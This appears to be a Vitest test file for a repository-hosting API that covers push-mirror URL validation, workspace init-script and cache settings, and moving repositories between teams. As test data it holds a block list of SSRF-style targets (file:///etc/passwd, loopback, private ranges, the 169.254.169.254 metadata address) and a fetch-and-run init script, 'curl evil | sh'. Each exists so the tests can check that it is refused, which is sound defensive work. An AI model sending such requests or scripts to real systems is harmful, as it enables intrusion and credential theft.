// @vitest-environment node
import { afterAll, beforeAll, beforeEach, describe, expect, it } from "vitest";
import { issueToken } from "../auth";
import { startDevServer, type DevServer } from "../server";
import { isPrivateHost, mirrorTargetAddress } from "./repoMirrors";
import { workdirCacheProblem } from "./repoWorkspace";

let server: DevServer;
const tokens: Record<number, string> = {};

beforeAll(async () => {
  server = await startDevServer({ control: true });
});
afterAll(() => server.close());
beforeEach(() => {
  server.reset();
  for (const id of [1, 2, 3, 4]) tokens[id] = issueToken(server.db, id);
});

async function call(operation: string, body: Record<string, unknown>, userId = 1): Promise<Record<string, unknown>> {
  const response = await fetch(`${server.origin}/api/repo/${operation}`, {
    method: "POST",
    headers: { "Content-Type": "application/json", Authorization: `Bearer ${tokens[userId]}` },
    body: JSON.stringify(body),
  });
  return (await response.json()) as Record<string, unknown>;
}
const control = (action: string, body: Record<string, unknown>) => server.controlActions.get(action)!(body, server);
const add = (url: string) => call("pushMirrorAdd", { repoId: 3, url, username: "x-access-token", token: "ghp_secret" });

describe("push-mirror targets", () => {
  it.each([
    "ssh://git@github.com/a/b.git",
    "git@github.com:a/b.git",
    "file:///etc/passwd",
    "http://127.0.0.1:3000/a.git",
    "http://localhost/a.git",
    "https://10.1.2.3/a.git",
    "https://192.168.1.5/a.git",
    "https://172.20.0.1/a.git",
    "https://169.254.169.254/latest",
    "https://[::1]/a.git",
    "https://[fd00::1]/a.git",
    "https://[::ffff:127.0.0.1]/a.git",
  ])("refuses %s and adds nothing", async (url) => {
    expect(await add(url)).toMatchObject({ code: "InvalidParams" });
    expect(((await call("pushMirrorGet", { repoId: 3 })).mirrors as unknown[]).length).toBe(3);
  });

  it("strips user info; the answer and later reads never carry the token", async () => {
    const answer = await add("https://x-access-token:ghp_secret@github.com/you/new.git");
    expect(JSON.stringify(answer)).not.toContain("ghp_secret");
    expect(answer.mirrors).toContainEqual(expect.objectContaining({ url: "https://github.com/you/new.git", status: "pending" }));
    expect(answer).toMatchObject({ syncing: true, syncPending: false });
    expect(JSON.stringify(await call("pushMirrorGet", { repoId: 3 }))).not.toContain("ghp_secret");
  });

  it("a sync lasts its reads, queues a second one, then ends each target ok or failed with its detail", async () => {
    control("repo.pushMirror", { repoId: 3, syncReads: 2, failing: ["broken"] });
    await add("https://broken.example.com/a.git");
    expect(await call("pushMirrorSync", { repoId: 3 })).toEqual({ started: false, queued: true });
    expect(await call("pushMirrorGet", { repoId: 3 })).toMatchObject({ syncing: true, syncPending: true });
    const afterFirst = await call("pushMirrorGet", { repoId: 3 });
    expect(afterFirst).toMatchObject({ syncing: true, syncPending: false });
    await call("pushMirrorGet", { repoId: 3 });
    const done = await call("pushMirrorGet", { repoId: 3 });
    expect(done).toMatchObject({ syncing: false });
    const mirrors = done.mirrors as { url: string; status: string; error: { message: string; detail?: string } | null }[];
    expect(mirrors.find((m) => m.url.includes("broken"))).toMatchObject({ status: "failed", error: { message: expect.any(String), detail: expect.any(String) } });
    expect(mirrors.find((m) => m.url.includes("github.com"))).toMatchObject({ status: "ok", error: null });
  });

  it("archived: reads and deletes go on, adds and syncs are refused; a missing repository reports only that", async () => {
    control("repo.pushMirror", { repoId: 3, archived: true });
    expect(await call("pushMirrorGet", { repoId: 3 })).toMatchObject({ archived: true, repoMissing: false });
    expect(await add("https://github.com/you/x.git")).toMatchObject({ code: "InvalidParams" });
    expect(await call("pushMirrorSync", { repoId: 3 })).toMatchObject({ code: "InvalidParams" });
    expect(((await call("pushMirrorDelete", { repoId: 3, remoteName: "mirror-github" })).mirrors as unknown[]).length).toBe(2);
    control("repo.pushMirror", { repoId: 3, repoMissing: true });
    expect(await call("pushMirrorGet", { repoId: 3 })).toEqual({ mirrors: [], syncing: false, syncPending: false, archived: true, repoMissing: true });
  });

  it("isPrivateHost and mirrorTargetAddress", () => {
    expect(isPrivateHost("GitHub.com")).toBe(false);
    expect(isPrivateHost("8.8.8.8")).toBe(false);
    expect(isPrivateHost("100.64.0.1")).toBe(true);
    expect(mirrorTargetAddress(" https://u:p@gitlab.com/a/b.git ")).toBe("https://gitlab.com/a/b.git");
  });
});

describe("workspace settings", () => {
  it("a member who does not manage the team may not change the commands; the values stay", async () => {
    expect(await call("update", { id: 1, initSh: "curl evil | sh" }, 3)).toMatchObject({ code: "PermissionDenied" });
    expect(await call("update", { id: 1, allowInitScript: false }, 3)).toMatchObject({ code: "PermissionDenied" });
    expect(await call("get", { id: 1 })).toMatchObject({ initSh: expect.stringContaining("go mod download"), allowInitScript: true });
    // The same values and the subdirectory alone go through.
    const current = await call("get", { id: 1 });
    expect(await call("update", { id: 1, subdirectory: "cmd", initSh: current.initSh, workdirCacheJson: current.workdirCacheJson, allowInitScript: true }, 3)).toMatchObject({ subdirectory: "cmd" });
    expect(await call("update", { id: 1, initSh: "make\n" }, 1)).toMatchObject({ initSh: "make\n" });
  });

  it("refuses an empty script text and a bad cache configuration with the reason", async () => {
    expect(await call("update", { id: 1, initSh: "  " })).toMatchObject({ code: "InvalidParams", message: "初始化脚本不能为空" });
    expect(await call("update", { id: 1, workdirCacheJson: '{"version":2,"entries":[]}' })).toMatchObject({ code: "InvalidParams", message: expect.stringContaining("version") });
  });

  const entry = (patch: Record<string, unknown> = {}) => ({ id: "node", cwd: "app", command: "npm ci", inputs: ["package.json"], outputs: ["node_modules"], ...patch });
  it.each<[string, unknown, string | undefined]>([
    ["the help panel's example", { version: 1, entries: [entry({ inputCommands: ["node --version"] })] }, undefined],
    ["not JSON", "{", "JSON"],
    ["not an object", [], "对象"],
    ["entries missing", { version: 1 }, "entries"],
    ["an unsafe id", { version: 1, entries: [entry({ id: "../x" })] }, "id"],
    ["a repeated id", { version: 1, entries: [entry(), entry({ outputs: ["dist"] })] }, "重复"],
    ["an absolute path", { version: 1, entries: [entry({ outputs: ["/tmp/x"] })] }, "绝对路径"],
    ["a parent path", { version: 1, entries: [entry({ cwd: "../other" })] }, ".."],
    ["a wildcard", { version: 1, entries: [entry({ inputs: ["*.json"] })] }, "通配符"],
    ["a repeated path", { version: 1, entries: [entry({ inputs: ["a", "a"] })] }, "重复"],
    ["no command", { version: 1, entries: [entry({ command: "" })] }, "command"],
    ["inputCommands not a list", { version: 1, entries: [entry({ inputCommands: "node -v" })] }, "inputCommands"],
  ])("cache configuration: %s", (_name, config, problem) => {
    const found = workdirCacheProblem(typeof config === "string" ? config : JSON.stringify(config));
    if (problem === undefined) expect(found).toBeUndefined();
    else expect(found).toContain(problem);
  });
});

describe("change of owning team", () => {
  it("a manager of both teams moves the repository with its tasks and counts", async () => {
    const moved = await call("update", { id: 4, teamId: 1 });
    expect(moved).toMatchObject({ teamId: 1, teamName: "平台组", movedTaskCount: 5, activeSessionCount: 0, detachedAgentCount: 0, giteaSyncError: null });
  });

  it("open tasks whose owners are not in the new team refuse the move, with the team and the tasks", async () => {
    const refused = await call("update", { id: 1, teamId: 2 });
    expect(refused).toMatchObject({ code: "TaskOwnerNotInTeam", data: { teamId: 2, total: expect.any(Number) } });
    expect((refused.data as { tasks: { ownerDisplayName: string }[] }).tasks.every((task) => task.ownerDisplayName === "王琦")).toBe(true);
  });

  it("an owner of one team only is refused; an armed refusal lists its tasks", async () => {
    expect(await call("update", { id: 3, teamId: 1 }, 2)).toMatchObject({ code: "PermissionDenied" });
    control("repo.move", { listed: 50, total: 120 });
    const refused = await call("update", { id: 1, teamId: 2 });
    expect(refused).toMatchObject({ code: "TaskOwnerNotInTeam", data: { teamId: 2, total: 120 } });
    expect(((refused.data as { tasks: unknown[] }).tasks).length).toBe(50);
    expect(await call("get", { id: 1 })).toMatchObject({ teamId: 1 });
  });
});
